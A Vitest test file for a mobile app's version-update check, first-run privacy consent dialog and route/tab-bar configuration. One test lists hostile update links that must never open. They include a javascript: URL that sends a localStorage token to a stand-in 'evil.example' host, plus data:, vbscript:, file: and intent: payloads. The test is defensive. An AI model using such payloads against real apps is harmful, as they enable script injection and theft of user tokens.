import { beforeEach, describe, expect, it } from 'vitest'
import { flush, useTestingPlatform, type TestingPlatform, type TestingPlatformOptions } from '@/platform/testing'
import { App, checkVersion, privacyPrompt, runConsent } from './App'
import { config } from './core/config'
import { routes, tabBar, findRoute } from './routes'

let p: TestingPlatform

function setup(options: TestingPlatformOptions = {}) {
  p = useTestingPlatform({ device: { appId: 'venmira-test', ...options.device }, ...options })
}

/**
 * The flush lets the awaiting check run on after the answer, up to the dialog or its early return.
 * Without it the expectations would look at the state before the answer was handled.
 */
async function answerVersion(status: number, body: unknown) {
  p.pending('user/com/version_update/').respond(status, body)
  await flush()
}

/**
 * Each system has its own link, so a case can tell which of the two was picked.
 */
const offer = { status: 1, url_android: 'http://dl.example/app.apk', url_ios: 'http://dl.example/ios', note: '发现新版本' }

describe('version check', () => {
  beforeEach(() => setup())

  it('asks the portal with appid and version, outside the request layer', () => {
    // The check runs synchronously up to its request, so the request is already pending here
    // without a flush. Awaiting the check instead would hang, as nothing has answered yet.
    void checkVersion()
    const req = p.pending()
    expect(req.kind).toBe('get')
    expect(req.url).toBe(config.commonUrl + 'user/com/version_update/')
    expect(req.fields).toEqual({ appid: 'venmira-test', version: '2.8.5' })
    expect(req.raw.timeout).toBe(60000)
  })

  it('the launch hook starts it without waiting', () => {
    App.onLaunch()
    // Exactly one request is open right after the hook returns: the version check. The offline
    // start that follows it in the hook must not leave a second one.
    expect(p.unanswered()).toHaveLength(1)
  })

  it.each([
    ['status as the text "1"', 200, { ...offer, status: '1' }],
    ['status 0', 200, { ...offer, status: 0 }],
    ['no status', 200, { note: 'x' }],
    ['HTTP 404', 404, offer],
    ['a body that is not JSON', 200, 'oops'],
  ])('%s: nothing happens', async (_n, status, body) => {
    void checkVersion()
    // Only HTTP 200 with the number 1 as status is an offer. The text "1" fails the strict
    // comparison, and 'oops' makes JSON.parse throw, which the check swallows. An empty log means
    // no dialog either.
    await answerVersion(status, body)
    expect(p.log).toEqual([])
  })

  it('no answer or a time-out ends silently', async () => {
    void checkVersion()
    // Moves the platform's clock by the same 60000 ms that the request carries as its timeout, so
    // the request fails and the check ends in its catch.
    p.advance(60000)
    await flush()
    expect(p.log).toEqual([])
    expect(p.quitted).toBe(false)
  })

  it('an offer shows "更新提示" with the note; an empty note still shows', async () => {
    void checkVersion()
    await answerVersion(200, { ...offer, note: '' })
    expect(p.of('modal').map((m) => m.options)).toEqual([{ title: '更新提示', content: '' }])
  })

  it.each([
    ['Android', 'http://dl.example/app.apk'],
    ['android', 'http://dl.example/app.apk'],
    ['iOS', 'http://dl.example/ios'],
  ])('on %s confirming opens %s outside and keeps running', async (osName, link) => {
    setup({ device: { osName } })
    void checkVersion()
    await answerVersion(200, offer)
    p.answerModal(true)
    await flush()
    const opened = p.of('external')
    expect(opened[0].url).toBe(link)
    // On Android there may be two attempts, first with the browser package and then without one.
    // The link is therefore read from the first and success from the last.
    expect(opened.at(-1)!.opened).toBe(true)
    expect(p.quitted).toBe(false)
  })

  it('on Android it uses the system browser package, else the default handler', async () => {
    // With no package installed the first attempt reports false, which is what sends the check on
    // to a second attempt without a package.
    setup({ device: { osName: 'Android' }, installedPackages: [] })
    void checkVersion()
    await answerVersion(200, offer)
    p.answerModal(true)
    await flush()
    expect(p.of('external').map((e) => [e.androidPackage, e.opened])).toEqual([
      ['com.android.browser', false],
      [undefined, true],
    ])
  })

  it('iOS goes straight to the default handler', async () => {
    void checkVersion()
    await answerVersion(200, offer)
    p.answerModal(true)
    await flush()
    expect(p.of('external').map((e) => e.androidPackage)).toEqual([undefined])
  })

  it('percent-encodes the link as a whole URI, keeping reserved characters', async () => {
    void checkVersion()
    // encodeURI turns the Chinese characters and the space into percent codes (the space becomes
    // %20) but leaves ?, =, & and # alone, so query and fragment still work.
    await answerVersion(200, { ...offer, url_ios: 'https://dl.example/下载 包?v=2.8&a=b#x' })
    p.answerModal(true)
    await flush()
    expect(p.of('external')[0].url).toBe('https://dl.example/%E4%B8%8B%E8%BD%BD%20%E5%8C%85?v=2.8&a=b#x')
  })

  it.each(['Android', 'iOS'])('on %s cancelling quits at once', async (osName) => {
    setup({ device: { osName } })
    void checkVersion()
    await answerVersion(200, offer)
    // Declining the update means leaving the app: the check quits and returns before it looks at
    // the link.
    p.answerModal(false)
    await flush()
    expect(p.quitted).toBe(true)
    expect(p.of('external')).toEqual([])
  })

  it('a missing link still shows the dialog; confirming keeps the app running', async () => {
    void checkVersion()
    // The link is examined only after the user confirms, so an offer without one still gets its
    // dialog and then simply ends.
    await answerVersion(200, { status: 1, note: '请更新' })
    expect(p.of('modal')).toHaveLength(1)
    p.answerModal(true)
    await flush()
    expect(p.quitted).toBe(false)
  })

  it('a link that cannot be encoded is not opened and the app keeps running', async () => {
    void checkVersion()
    // A lone surrogate has no UTF-8 form, so encodeURI throws. The check catches that and returns
    // before any attempt to open.
    await answerVersion(200, { ...offer, url_ios: 'http://dl.example/\ud800' })
    p.answerModal(true)
    await flush()
    expect(p.of('external')).toEqual([])
    expect(p.quitted).toBe(false)
  })

  it.each([
    'javascript:fetch("//evil.example/?t="+localStorage.token)',
    ' JavaScript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'file:///data/data/app/shared_prefs',
    'intent://scan#Intent;scheme=zxing;end',
    '//evil.example/app.apk',
  ])('a hostile link %j is never opened, on Android nor iOS', async (link) => {
    for (const osName of ['Android', 'iOS']) {
      setup({ device: { osName }, installedPackages: ['com.android.browser'] })
      void checkVersion()
      await answerVersion(200, { ...offer, url_android: link, url_ios: link })
      p.answerModal(true)
      await flush()
      expect(p.of('external').filter((e) => e.opened)).toEqual([])
      expect(p.quitted).toBe(false)
    }
  })

  it('a link that cannot be opened leaves the app running', async () => {
    setup({ canOpenLinks: false })
    void checkVersion()
    await answerVersion(200, offer)
    p.answerModal(true)
    await flush()
    // The failed attempt is still recorded, with opened false, and a failure to open is no reason
    // to quit.
    expect(p.of('external')[0].opened).toBe(false)
    expect(p.quitted).toBe(false)
  })
})

describe('first-run consent', () => {
  it('is shown on Android only, and only until accepted', async () => {
    setup({ device: { osName: 'Android' } })
    const asked: string[] = []
    expect(await runConsent(async (prompt) => (asked.push(prompt.title), true))).toBe(true)
    // The first acceptance stored the prompt's version, so this call returns true without asking.
    // Raising the version in privacyPrompt would make the dialog appear again.
    expect(await runConsent(async () => (asked.push('again'), true))).toBe(true)
    expect(asked).toEqual(['服务协议和隐私政策'])

    setup({ device: { osName: 'iOS' } })
    // Off Android the result is true before storage is even read, so ask is not called and the
    // list keeps its single entry.
    expect(await runConsent(async () => (asked.push('ios'), true))).toBe(true)
    expect(asked).toHaveLength(1)
  })

  it('refusing quits and asks again next time', async () => {
    setup({ device: { osName: 'Android' } })
    expect(await runConsent(async () => false)).toBe(false)
    expect(p.quitted).toBe(true)
    let asked = false
    // Refusing stored nothing, so ask is called again. The assignment also yields true, which
    // makes this second round an acceptance.
    await runConsent(async () => (asked = true))
    expect(asked).toBe(true)
  })

  it('keeps its texts and links', () => {
    expect(privacyPrompt.buttonAccept).toBe('同意并接受')
    expect(privacyPrompt.buttonRefuse).toBe('暂不同意并且退出APP')
    // Each paragraph opens with two ideographic spaces, the usual Chinese first-line indent,
    // written into the text itself.
    expect(privacyPrompt.message.every((para) => para[0].text.startsWith('\u3000\u3000'))).toBe(true)
    const links = privacyPrompt.message.flat().filter((part) => part.href)
    expect(links.map((l) => [l.text, l.href])).toEqual([
      ['《服务协议》', config.commonUrl + 'service.shtml'],
      ['《隐私政策》', config.commonUrl + 'private.shtml'],
    ])
  })
})

describe('route table and tab bar', () => {
  it('registers 43 screens, tab pages among them, titles defaulting to the app name', () => {
    expect(routes).toHaveLength(43)
    expect(new Set(routes.map((r) => r.path)).size).toBe(43)
    // The tab flag in the routes and the tab bar's list are kept separately, so adding or removing
    // a tab means changing both. Sorting leaves their order out of this comparison.
    expect(routes.filter((r) => r.tab).map((r) => r.path).sort()).toEqual(tabBar.list.map((t) => t.pagePath).sort())
    // findRoute is asked once with a leading slash and once without; both forms must find their
    // route.
    expect(findRoute('/search/searhVideo/index')?.title).toBe('搜索')
    expect(findRoute('pages/login/index')?.title).toBe('Venmira医药网')
    expect(routes.filter((r) => r.pullDownRefresh)).toHaveLength(12)
  })

  it('has the five tabs in order, one colour for both states', () => {
    expect(tabBar.list.map((t) => t.text)).toEqual(['首页', '招商频道', '招商视频', '联系我们', '用户中心'])
    expect(tabBar.color).toBe('#3285ff')
    expect(tabBar.selectedColor).toBe('#3285ff')
    // The selected icon is found by name alone: x.png goes with x-c.png. As the text colour is the
    // same in both states, the icon is what marks the current tab.
    for (const t of tabBar.list) expect(t.selectedIconPath).toBe(t.iconPath.replace('.png', '-c.png'))
  })
})
